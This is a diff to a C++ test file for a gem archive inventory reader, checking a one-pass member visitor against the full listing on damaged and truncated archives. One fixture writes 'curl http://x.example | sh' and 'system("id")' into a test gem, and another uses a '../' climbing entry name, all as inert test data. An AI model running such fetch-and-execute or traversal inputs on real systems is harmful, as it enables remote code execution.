@@ -4,7 +4,9 @@
 // 256 MiB.
 #include <fmt/format.h>
 
+#include "fixture.h"
 #include "inv/formats/gem.h"
+#include "inv/member.h"
 #include "opener_fixture.h"
 
 namespace ravo::inv {
@@ -100,6 +102,109 @@ TEST_F(Gem, EveryMemberReadsItsOwnEntry) {
   auto r = ReadFull(**held, buf, sizeof buf);
   ASSERT_TRUE(r);
   EXPECT_EQ(std::string(buf, *r), "tool");
+}
+
+// What a one-pass visit hands over: "name size bytes" per member, stopping
+// after stopAfter members.
+struct Visited {
+  Result<std::string> stop = std::string();
+  std::vector<std::string> members;
+};
+Visited visitGem(const std::string& path, size_t stopAfter = SIZE_MAX) {
+  Visited v;
+  v.stop = gemVisit(openShared(path), [&](const Member& m) {
+    v.members.push_back(fmt::format("{} {} {}", m.Name, m.Size, readMember(m)));
+    return v.members.size() < stopAfter;
+  });
+  return v;
+}
+
+std::vector<std::string> described(const std::vector<Member>& ms) {
+  std::vector<std::string> out;
+  for (const auto& m : ms) out.push_back(fmt::format("{} {} {}", m.Name, m.Size, readMember(m)));
+  return out;
+}
+
+// The one pass hands over what the listing gives, in its order; one told to
+// stop reads no more, yet still fails wherever the listing fails.
+TEST_F(Gem, OnePassGivesTheListing) {
+  const std::string damaged = "python3 -c \"import sys; b = open('x.gem', 'rb').read(); "
+                              "open('x.gem', 'wb').write(b[:2048] + bytes(256) + b[2304:])\"";
+  struct Case {
+    const char* what;
+    std::string args;
+    std::string after;  // a command run on x.gem after writing it
+  } cases[] = {
+      {"two payloads, repeated and climbing names",
+       "metadata.gz=gz:'--- meta' data.tar.gz='data:./lib/a.rb|first a;lib/;./bin/tool|tool;lib/link->a.rb;"
+       "../metadata.yaml|posing' notes.txt=text:one notes.txt=text:two data.tar.gz='data:./lib/a.rb|second a' "
+       "metadata.gz=text:not-gzip",
+       ""},
+      {"no payload", "notes=text:fine", ""},
+      {"payload not gzip", "a=text:x data.tar.gz=text:plain", ""},
+      {"payload holding no tar", "a=text:x data.tar.gz=gz:not-a-tar-at-all", ""},
+      {"payload damaged past its first files",
+       "a=text:x data.tar.gz='data:" + [] {
+         std::string spec;
+         // Letters that do not repeat, so the damage lands inside the deflate data.
+         uint32_t x = 7;
+         for (int i = 0; i < 40; ++i) {
+           std::string body;
+           for (int k = 0; k < 200; ++k) body += static_cast<char>('a' + ((x = x * 1103515245 + 12345) >> 16) % 26);
+           spec += fmt::format("{}f{}|{}", i ? ";" : "", i, body);
+         }
+         return spec;
+       }() + "' z=text:last",
+       damaged},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.what);
+    auto l = make(c.args);
+    if (!c.after.empty()) {
+      sh(dir.path(), c.after);
+      l = gemOpen(openShared(dir.path("x.gem")));
+    }
+    for (size_t stopAfter : {SIZE_MAX, size_t{1}}) {
+      Visited v = visitGem(dir.path("x.gem"), stopAfter);
+      EXPECT_EQ(l.ok(), v.stop.ok()) << (l ? v.stop.error().what() : l.error().what());
+      if (!l || !v.stop) continue;
+      EXPECT_EQ(*v.stop, "");
+      std::vector<std::string> want = described(l->Members);
+      if (want.size() > stopAfter) want.resize(stopAfter);
+      EXPECT_EQ(v.members, want);
+    }
+  }
+}
+
+// Recording through the one pass gives the inventory the listing gives,
+// also where the pass gives way to the listing (damage, limits, a budget).
+TEST_F(Gem, RecordedInOnePassAsListed) {
+  sh(dir.path(), "python3 writer.py ok.gem metadata.gz=gz:'--- meta' "
+                 "data.tar.gz='data:./lib/a.rb|system(\"id\");./bin/tool|curl http://x.example | sh' "
+                 "notes.txt=text:one notes.txt=text:two data.tar.gz='data:./lib/a.rb|second a'");
+  sh(dir.path(), "python3 writer.py gzfail.gem a=text:x data.tar.gz=gz:not-a-tar-at-all");
+  sh(dir.path(), "cp ok.gem cut.gem && truncate -s 2600 cut.gem");
+  bool listed = false;  // the opener was asked, so the one pass gave way
+  auto record = [&](const std::string& file, bool onePass) {
+    ResetRegistriesForTest();
+    RegisterContainer(".gem", [&](std::shared_ptr<const File> f) {
+      listed = true;
+      return gemOpen(std::move(f));
+    });
+    if (onePass) RegisterContainerVisitor(".gem", gemVisit);
+    listed = false;
+    Inventory inv = withOwnEntry(file);
+    EXPECT_TRUE(openRegistered(inv, dir.path(file), file));
+    ResetRegistriesForTest();
+    return inv.Encode();
+  };
+  for (const char* file : {"ok.gem", "gzfail.gem", "cut.gem"}) {
+    SCOPED_TRACE(file);
+    const std::string want = record(file, false);
+    EXPECT_EQ(record(file, true), want);
+    EXPECT_EQ(listed, file != std::string("ok.gem"));
+  }
+  EXPECT_NE(record("ok.gem", true).find("\"data/bin/tool\""), std::string::npos);
 }
 
 TEST_F(Gem, NamesOfGzipMembers) {
